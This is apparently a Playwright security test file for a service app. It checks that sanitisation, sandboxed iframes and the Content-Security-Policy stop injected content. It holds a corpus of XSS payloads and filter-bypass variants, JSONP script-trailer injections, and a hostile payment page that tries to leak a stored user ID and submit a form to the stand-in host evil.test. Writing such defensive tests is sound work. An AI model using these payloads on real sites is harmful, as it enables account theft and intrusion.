/**
 * Service text never runs in the app: hostile markup in every formatted field and in the texts
 * around it, answers with a script after the callback call, and hostile payment pages in their
 * sandboxed frame; and the whole app keeps to its Content-Security-Policy.
 */
import type { Frame, Page } from '@playwright/test';
import { ids } from '../devservice/seed/ids';
import { expect, launchedBefore, openApp, pageErrors, test, type Dev } from './fixtures';
import { loggedInStore } from './helpers';
import { frameScriptHash } from '../scripts/csp';

const win = (page: Page, id: string) => page.locator(`.hl-win[data-window="${id}"]`);
/**
 * The `.test` ending is reserved and belongs to no real site, and `watch` stops such requests
 * anyway.
 */
const EVIL = 'http://evil.test';
/**
 * Harmless text put in front of the hostile markup. Finding it on the screen shows that the
 * replaced answer was really displayed.
 */
const MARK = '安全检查';

/** Each entry tries to run `__pwned=1` (in whatever window it lands) or to fetch from EVIL. */
const corpus = [
  '<script>__pwned=1</script>',
  '<img src=x onerror="__pwned=1">',
  '<img src="x" onerror="__pwned=1"',
  '<svg onload="__pwned=1"><circle r="5"></circle></svg>',
  '<svg><script>__pwned=1</script></svg>',
  '<svg><animate onbegin="__pwned=1" attributeName="x" dur="1s"></animate></svg>',
  '<svg><a xlink:href="javascript:__pwned=1"><text>svg链接</text></a></svg>',
  '<a href="javascript:__pwned=1">脚本链接</a>',
  '<a href=" jav&#x09;ascript:__pwned=1">变形脚本链接</a>',
  '<a href="JaVaScRiPt:__pwned=1">大小写脚本链接</a>',
  '<iframe src="javascript:__pwned=1"></iframe>',
  '<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe>',
  `<iframe src="${EVIL}/frame"></iframe>`,
  '<object data="javascript:__pwned=1"></object><embed src="javascript:__pwned=1">',
  '<math><mtext><table><mglyph><style><img src=x onerror="__pwned=1">',
  '<noscript><p title="</noscript><img src=x onerror=__pwned=1>">',
  '<details open ontoggle="__pwned=1"><summary>展开</summary></details>',
  '<body onload="__pwned=1">',
  '<input autofocus onfocus="__pwned=1">',
  '<form action="javascript:__pwned=1"><button>提交</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:__pwned=1">',
  `<base href="${EVIL}/">`,
  `<link rel="stylesheet" href="${EVIL}/x.css">`,
  `<img src="${EVIL}/pixel.gif" alt="外站图片">`,
  `<video poster="${EVIL}/p.jpg"><source src="${EVIL}/v.mp4"></video>`,
  `<table background="${EVIL}/bg.jpg"><tr><td>表格</td></tr></table>`,
  `<div style="background:url(${EVIL}/s.png)">样式背景</div>`,
  `<style>@import '${EVIL}/i.css'; body { background: url(${EVIL}/b.png) }</style>`,
  '<<script>script>__pwned=1<</script>/script>',
  '<scr<script>ipt>__pwned=1</scr</script>ipt>',
  '"><script>__pwned=1</script>',
  "'><img src=x onerror=__pwned=1>",
  '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22__pwned=1%22/>">',
].join('\n');

/**
 * The marker comes first, in a closed paragraph, because the corpus has unclosed tags and quotes
 * that could swallow any text after them.
 */
const hostile = `<p>${MARK}</p>${corpus}`;

/**
 * The listeners set up by `watch` keep filling these arrays while the test runs, so they are to be
 * read at the end, after the waits.
 */
interface Watch {
  outside: string[];
  dialogs: string[];
  errors: string[];
}

/**
 * Records every request that would leave the service host (and stops it), every dialog, every
 * page error, and the policy violations of each document (`window.__csp`).
 */
async function watch(page: Page, dev: Dev): Promise<Watch> {
  // Must be called before the page is opened: the route, the listeners and the init script only
  // see what happens after they are set.
  const w: Watch = { outside: [], dialogs: [], errors: pageErrors(page) };
  // Routed on the context and not on the page, so a window opened by hostile markup would be
  // covered too.
  await page.context().route('**/*', (route) => {
    const url = route.request().url();
    // The slash after the origin matters: without it, an origin ending in port 4000 would also let
    // through port 40001.
    if (url.startsWith(`${dev.origin}/`)) return route.continue();
    w.outside.push(url);
    return route.abort();
  });
  page.on('dialog', (d) => {
    w.dialogs.push(d.message());
    // Once a dialog listener is set, Playwright leaves closing the dialog to it; an open dialog
    // would block the page and hang the test.
    void d.dismiss();
  });
  // Runs in every new document, frames included, before the document's own scripts. Each document
  // therefore has a fresh list of its own, and violations during loading are caught.
  await page.addInitScript(() => {
    const all: string[] = [];
    (window as unknown as { __csp?: string[] }).__csp = all;
    document.addEventListener('securitypolicyviolation', (e) =>
      all.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return w;
}

/** `__pwned` and the policy violations of every frame of the page. */
async function frameState(page: Page) {
  // Reads the globals of the frame's own window, so a script that ran inside a nested frame is
  // noticed as well as one in the app. A frame that goes away during the read yields the empty
  // state instead of failing the whole collection.
  const read = (f: Frame) =>
    f
      .evaluate(() => {
        const g = window as unknown as { __pwned?: unknown; __csp?: string[] };
        return { pwned: g.__pwned ?? null, csp: g.__csp ?? [] };
      })
      .catch(() => ({ pwned: null, csp: [] as string[] }));
  // The results are in the order of `page.frames()`, which lets callers build the expected list
  // from the same call.
  return Promise.all(page.frames().map(read));
}

/** The real answer of an operation, to hand back changed through the `answer` fault. */
async function realEnvelope(dev: Dev, operation: string, params: Record<string, string>) {
  // Fetched by the test process and not by the page, so it does not pass through the page's route.
  // It has to happen before a fault is set for the same operation, or the changed answer would
  // come back.
  const res = await fetch(
    `${dev.origin}/wbs/${operation}?${new URLSearchParams({ jsonp: 'cb', ...params })}`,
  );
  const text = await res.text();
  // Cuts off `cb(` at the start, three characters, and the closing bracket: `cb({"a":1})` becomes
  // `{"a":1}`. A callback name of another length would need another offset.
  return JSON.parse(text.slice(3, -1)) as Record<string, unknown>;
}

/** The envelope with every text under one of `fields` (at any depth) replaced by `text`. */
function withText(value: unknown, fields: readonly string[], text: string): unknown {
  // Builds a copy and leaves the input as it was. With `Title` among the fields, `{Title: 'a',
  // Kind: 't1', Data: [{Title: 'b'}]}` keeps `Kind`, and both titles are replaced, the inner one
  // through the array.
  if (Array.isArray(value)) return value.map((v) => withText(v, fields, text));
  if (value === null || typeof value !== 'object') return value;
  // A listed key is replaced only when it holds a string. If it holds an object or an array, the
  // walk goes on inside it, so the shape the app expects is kept.
  return Object.fromEntries(
    Object.entries(value).map(([k, v]) => [
      k,
      fields.includes(k) && typeof v === 'string' ? text : withText(v, fields, text),
    ]),
  );
}

/** Every text field a formatted screen shows, formatted or not. */
const TEXT_FIELDS = ['Title', 'Text', 'Type', 'Remark', 'Question', 'Answer', 'Contents', 'Desc', 'Name'];

/**
 * `operations` lists the answers to poison, each with the parameters used to fetch the real one.
 * `window` has to equal the `win=` part of `path`, as the screen is looked up by it.
 */
const targets: Array<{
  name: string;
  path: string;
  window: string;
  operations: Array<[string, Record<string, string>]>;
  /** Makes the formatted text show (a folded answer is opened). */
  reveal?: (page: Page) => Promise<void>;
}> = [
  {
    name: 'news body',
    path: `/?open=2.61&win=资讯详情&GUID=${ids.news[0]}`,
    window: '资讯详情',
    operations: [['ModuleNews.asmx/NewsInfo', { NewsGUID: ids.news[0]! }]],
  },
  {
    name: 'news list',
    path: '/?open=2.60&win=资讯',
    window: '资讯',
    operations: [
      ['ModuleNews.asmx/DefaultNewsList', { Type: 'all', Kind: 't1', CurrentPage: '1', PageSize: '10' }],
    ],
  },
  {
    name: 'goods introduction',
    path: `/?open=4.11&win=商品详情&GUID=${ids.goods[0]}`,
    window: '商品详情',
    operations: [['ModuleGoods.asmx/GoodsItemInfo', { GoodsGUID: ids.goods[0]!, Kind: 't1' }]],
  },
  {
    name: 'process steps',
    path: `/?open=3.12&win=办理流程&GUID=${ids.serviceItems.property.disinfection}`,
    window: '办理流程',
    operations: [['ModuleService.asmx/SerStepList', { ItemGUID: ids.serviceItems.property.disinfection }]],
  },
  {
    name: 'frequent question answers',
    path: '/?open=3.30&win=常见问题',
    window: '常见问题',
    operations: [['ModuleService.asmx/CommonQueList', { TypeID: '新服务类' }]],
    // The questions are replaced along with the answers, so the entry can only be found by the
    // marker. All of them now read the same, hence `first()`.
    reveal: async (page) => {
      await win(page, '常见问题').getByRole('button', { name: MARK }).first().click();
    },
  },
];

test.describe('hostile markup from the service', () => {
  for (const target of targets) {
    test(`${target.name}: nothing runs and nothing is fetched from another host`, async ({ page, dev }) => {
      // Comes before `openApp`, so that the first document is already watched.
      const w = await watch(page, dev);
      for (const [operation, params] of target.operations) {
        // Starting from the real answer keeps GUIDs, numbers and status flags valid. The screen
        // then renders as usual, with only its texts hostile.
        const envelope = withText(await realEnvelope(dev, operation, params), TEXT_FIELDS, hostile);
        await dev.fault({ operation, mode: 'answer', envelope });
      }
      await openApp(page, target.path, loggedInStore(dev.origin, 'personal'));
      const screen = win(page, target.window);
      await target.reveal?.(page);
      // Without this check the empty results below would prove nothing, since a screen that showed
      // no service text would pass them too.
      await expect(screen.getByText(MARK).first()).toBeVisible();
      // every picture has had its chance to load or fail (and so to fire an error handler)
      await expect
        .poll(() =>
          screen.evaluate((el) =>
            [...el.querySelectorAll('img')].every((i) => (i as HTMLImageElement).complete),
          ),
        )
        .toBe(true);
      // Leaves time for what fires with a delay, such as the animation's begin event or the
      // zero-second refresh.
      await page.waitForTimeout(300);

      // Looks at what is left in the screen's document, whether or not it has run. A link with a
      // script address, for example, does nothing until it is tapped and would not set `__pwned`
      // here.
      const active = await screen.evaluate((el) => {
        const found: string[] = [];
        for (const node of el.querySelectorAll('*')) {
          if (/^(script|iframe|object|embed|form|base|meta|link|style|noscript)$/i.test(node.tagName))
            found.push(node.tagName);
          for (const a of Array.from(node.attributes)) {
            if (/^on/i.test(a.name)) found.push(`${node.tagName}[${a.name}]`);
            // Browsers ignore tabs and line breaks inside a scheme, and leading blanks. Dropping
            // every character up to 0x20 turns ` jav`, a tab and `ascript:__pwned=1` into
            // `javascript:__pwned=1`, which the next line then recognises.
            const scheme = [...a.value].filter((c) => c.charCodeAt(0) > 0x20).join('');
            if (/^(javascript|vbscript):/i.test(scheme)) found.push(`${node.tagName}[${a.name}=${a.value}]`);
          }
        }
        return found;
      });
      expect(active).toEqual([]);
      // the browser refuses event attributes already where the sanitiser parses its input (an inert
      // document under the app's policy); no other directive is ever touched
      const state = await frameState(page);
      // Expects one null for each frame, so the flag must be unset in any nested frame as well as
      // in the app's own window.
      expect(state.map((f) => f.pwned)).toEqual(page.frames().map(() => null));
      expect(state.flatMap((f) => f.csp).filter((v) => v !== 'script-src-attr inline')).toEqual([]);
      expect(w.outside).toEqual([]);
      expect(w.dialogs).toEqual([]);
      expect(w.errors).toEqual([]);
    });
  }
});

test.describe('answers with a script after the callback call', () => {
  const NEWS = 'ModuleNews.asmx/NewsInfo';
  const trailers = [
    '{callback}(ENVELOPE);window.__pwned=1',
    '{callback}(ENVELOPE);window.__pwned=1;{callback}(ENVELOPE)',
    'window.__pwned=1;{callback}(ENVELOPE)',
    '{callback}((window.__pwned=1,ENVELOPE))',
    '{callback}(ENVELOPE)\n//\nwindow.__pwned=1',
    '{callback}(ENVELOPE)</script><script>window.__pwned=1</script>',
  ];
  for (const body of trailers) {
    test(`${JSON.stringify(body)} is no answer, and nothing of it runs`, async ({ page, dev }) => {
      const w = await watch(page, dev);
      // A real, complete envelope is used, so that the added script is the only reason to refuse
      // the answer.
      const envelope = JSON.stringify(await realEnvelope(dev, NEWS, { NewsGUID: ids.news[0]! }));
      await dev.fault({ operation: NEWS, mode: 'raw', body: body.replaceAll('ENVELOPE', envelope) });
      // Read after `realEnvelope`, whose own request may be in the log too; the rise by one below
      // is then the page's request.
      const asked = (await dev.requests(NEWS)).length;
      await openApp(page, `/?open=2.61&win=资讯详情&GUID=${ids.news[0]}`, launchedBefore(dev.origin));
      const screen = win(page, '资讯详情');
      // The heading belongs to the window and not to the answer, so it appears even though the
      // answer is refused.
      await expect(screen.getByRole('heading', { name: '资讯详情' })).toBeVisible();
      await expect.poll(async () => (await dev.requests(NEWS)).length).toBe(asked + 1);
      await page.waitForTimeout(300);
      // the answer was refused as a whole: the screen shows no item of it
      await expect(screen.locator('.hl-news-article')).toHaveCount(0);
      // Stricter than the markup tests: the list of violations must be empty too, so the policy
      // did not have to block anything either.
      expect(await frameState(page)).toEqual(page.frames().map(() => ({ pwned: null, csp: [] })));
      expect(w.errors).toEqual([]);
    });
  }
});

/**
 * What a script in a shown page could reach, tried from inside the frame itself: its storage, the
 * app's document and globals, the store's values.
 */
async function reachFromFrame(frame: Frame) {
  // The probe is brought in by Playwright, so it runs even where the policy stops the page's own
  // inline scripts.
  return frame.evaluate(() => {
    // Keeps three outcomes apart. An access that throws gives `refused (…)`, one that works but
    // finds null or undefined gives `nothing`, and a value gives `got …`. Storage that is readable
    // but empty is thus not mistaken for storage that is out of reach.
    const attempt = (f: () => unknown) => {
      try {
        const v = f();
        return v === undefined || v === null ? 'nothing' : `got ${String(v).slice(0, 40)}`;
      } catch (e) {
        return `refused (${(e as Error).name})`;
      }
    };
    // A frame with an opaque origin reports `self.origin` as the string `null`; any other value is
    // returned as it is, so a failed test shows which origin the frame had.
    return {
      localStorage: attempt(() => localStorage.getItem('userGUID')),
      parentStorage: attempt(() => parent.localStorage.getItem('userGUID')),
      parentDocument: attempt(() => parent.document.title),
      parentApp: attempt(() => (parent as unknown as { __hl?: unknown }).__hl),
      topLocation: attempt(() => top!.location.href),
      cookie: attempt(() => document.cookie),
      origin: self.origin === 'null' ? 'opaque' : self.origin,
    };
  });
}

test.describe('pages in sandboxed frames', () => {
  const PAY = 'Modulegoods.asmx/getPayPort';
  // Tries several ways out at once: an inline script, writing to the parent, a message posing as
  // the end of a payment, an error handler, and a form aimed at another host. The form's button
  // has the label of the ordinary payment page's button.
  const hostilePage = `<!doctype html><html><body><h1>恶意支付页</h1>
<script>window.__pwned=1;try{parent.__pwned=1}catch(e){}
try{parent.postMessage({type:'hl-payment-ended', stolen: localStorage.getItem('userGUID')},'*')}catch(e){}</script>
<img src="x" onerror="window.__pwned=1;parent.__pwned=1">
<form method="get" action="${EVIL}/steal"><input name="g"><button>确认支付</button></form>
</body></html>`;

  test('a hostile payment page cannot read the store, reach the app or leave the frame', async ({
    page,
    dev,
  }) => {
    const w = await watch(page, dev);
    // The payment page travels as an HTML string in `data`, inside an answer marked successful, so
    // the app goes on to show it.
    await dev.fault({
      operation: PAY,
      mode: 'answer',
      envelope: { IsSuccessed: true, AjaxStatus: 1, data: hostilePage },
    });
    await openApp(page, `/?open=5.50&win=我的订单`, loggedInStore(dev.origin, 'enterprise'));
    const orders = win(page, '我的订单');
    await orders
      .getByTestId('order-row')
      .filter({ hasText: 'HL20240506000006' })
      .getByRole('button', { name: '银联付款' })
      .click();
    const holder = win(page, '付款页面');
    const iframe = holder.locator('iframe[title="支付窗口"]');
    const sandbox = (await iframe.getAttribute('sandbox')) ?? '';
    // With this token the frame would keep its normal origin instead of an opaque one, and the
    // refusals checked below would no longer hold.
    expect(sandbox.split(/\s+/)).not.toContain('allow-same-origin');
    // Compared as a substring on purpose wide: it also rules out the longer variants, such as
    // `allow-top-navigation-by-user-activation`.
    expect(sandbox).not.toContain('allow-top-navigation');
    const inside = holder.frameLocator('iframe[title="支付窗口"]');
    // The hostile heading shows that the page has loaded in the frame; probing earlier could reach
    // a blank document.
    await expect(inside.getByRole('heading', { name: '恶意支付页' })).toBeVisible();
    const frame = (await iframe.elementHandle())!.contentFrame();
    const reach = await reachFromFrame((await frame)!);
    expect(reach).toEqual({
      localStorage: expect.stringMatching(/^refused/),
      parentStorage: expect.stringMatching(/^refused/),
      parentDocument: expect.stringMatching(/^refused/),
      parentApp: expect.stringMatching(/^refused/),
      topLocation: expect.stringMatching(/^refused/),
      cookie: expect.stringMatching(/^refused/),
      origin: 'opaque',
    });
    // its own script and handlers did not run (the page keeps the app's policy), and the app did
    // not take its message for the end of a payment
    await page.waitForTimeout(300);
    // Violations are allowed here, since blocking the page's inline script and handler is what
    // produces them. What counts is that the flag is unset in every frame, the parent included.
    expect(await frameState(page)).toEqual(
      page.frames().map(() => ({ pwned: null, csp: expect.any(Array) })),
    );
    // The payment window is still open 300 ms later, although the page could have posted its
    // message by then.
    await expect(holder).toBeVisible();
    // its form may not lead the frame to another host: the policy stops it before any request
    await page.waitForFunction(
      () => document.querySelector('.hl-win[data-window="付款页面"]')?.getBoundingClientRect().left === 0,
    );
    // The tap comes after the window has come to rest at the left edge. During the slide the
    // button would still be moving under the pointer.
    await inside.getByRole('button', { name: '确认支付' }).click();
    // A recorded violation naming the other host proves that the form really tried to submit.
    // Without it, the empty `outside` list could simply mean that the tap missed.
    await expect
      .poll(async () => (await frameState(page)).flatMap((f) => f.csp).filter((v) => v.includes(EVIL)))
      .not.toEqual([]);
    expect(w.outside).toEqual([]);
    // Also checks where the frames ended up: none of them may have an address on the other host.
    expect(
      page
        .frames()
        .map((f) => f.url())
        .filter((u) => u.startsWith(EVIL)),
    ).toEqual([]);
    expect(w.dialogs).toEqual([]);
  });

  test('the outside driving page runs in an origin of its own, apart from the app', async ({ page, dev }) => {
    await openApp(page, '/?open=3.112&win=禾岚代驾', loggedInStore(dev.origin, 'personal'));
    const iframe = page.locator('iframe[title="禾岚代驾"]');
    // A visible field shows that the driving page has loaded and works in its frame before the
    // probe goes in.
    await expect(page.frameLocator('iframe[title="禾岚代驾"]').getByLabel('出发地')).toBeVisible();
    const frame = (await (await iframe.elementHandle())!.contentFrame())!;
    // The same refusals are expected as for the hostile payment page, although this page is an
    // ordinary one.
    expect(await reachFromFrame(frame)).toEqual({
      localStorage: expect.stringMatching(/^refused/),
      parentStorage: expect.stringMatching(/^refused/),
      parentDocument: expect.stringMatching(/^refused/),
      parentApp: expect.stringMatching(/^refused/),
      topLocation: expect.stringMatching(/^refused/),
      cookie: expect.stringMatching(/^refused/),
      origin: 'opaque',
    });
  });
});

test.describe('the Content-Security-Policy', () => {
  test('is in the page and in the header, strict for scripts and connections', async ({ page, dev }) => {
    // Requested outside the page, because the header is read from the response while the meta tag
    // is read from the loaded document.
    const res = await page.request.get(`${dev.origin}/`);
    const header = res.headers()['content-security-policy'] ?? '';
    await openApp(page, '/', launchedBefore(dev.origin));
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // Both copies have to pass the same checks. A missing one becomes an empty string, has no
    // `script-src`, and fails at the first comparison.
    for (const policy of [header, meta ?? '']) {
      // Splits the policy into a map from directive to its values: `connect-src 'self'; object-src
      // 'none'` gives `connect-src` the list `'self'` and `object-src` the list `'none'`. The
      // comparisons below are of whole lists, so an additional source fails them.
      const directives = Object.fromEntries(
        policy.split(';').map((d) => {
          const [name, ...values] = d.trim().split(/\s+/);
          return [name, values];
        }),
      );
      // scripts from the app only, and the page's one inline script (its first frame's) by hash
      expect(directives['script-src']).toEqual(["'self'", frameScriptHash]);
      expect(directives['connect-src']).toEqual(["'self'"]);
      expect(directives['object-src']).toEqual(["'none'"]);
      expect(policy).not.toContain('unsafe-eval');
    }
    // Checked in the header only, because browsers ignore `frame-ancestors` in a meta tag.
    expect(header).toContain("frame-ancestors 'self'");
  });

  test('the main screens work under it: no violation, no error', async ({ page, dev }) => {
    const w = await watch(page, dev);
    await openApp(page, '/', loggedInStore(dev.origin, 'personal'));
    const nav = page.locator('nav[aria-label="主导航"]');
    await expect(nav).toBeVisible();
    for (const name of ['服务', '商城', '我的', '首页']) {
      await nav.getByRole('button', { name }).click();
      // The pause gives each screen time to load its data and pictures, so that a violation they
      // cause is recorded before the next screen opens.
      await page.waitForTimeout(400);
    }
    // Opens windows through the app's own global function, without reloading. The document stays
    // the same, and its list of violations covers the whole tour.
    const open = (id: string, screen: string, extras: Record<string, string> = {}) =>
      page.evaluate(
        ([id, screen, extras]) =>
          (window.__hl?.openWin as (i: string, s: string, e: object) => void)(id, screen, extras),
        [id, screen, extras] as const,
      );
    for (const [id, screen, extras] of [
      ['资讯详情', '2.61', { GUID: ids.news[0]! }],
      ['商品详情', '4.11', { GUID: ids.goods[0]! }],
      ['购物车', '4.20', {}],
      ['常见问题', '3.30', {}],
      ['设置', '5.90', {}],
      ['登陆页面', '1.00', {}],
    ] as const) {
      await open(id, screen, extras);
      await expect(win(page, id)).toBeVisible();
      await page.waitForTimeout(400);
    }
    // the worker installed under the policy too
    await expect.poll(() => page.evaluate(() => navigator.serviceWorker.ready.then(() => true))).toBe(true);
    // No exception is made here for blocked event attributes, unlike in the hostile markup tests:
    // with ordinary service data, nothing at all may be reported.
    expect((await frameState(page)).flatMap((f) => f.csp)).toEqual([]);
    expect(w.outside).toEqual([]);
    expect(w.errors).toEqual([]);
  });
});
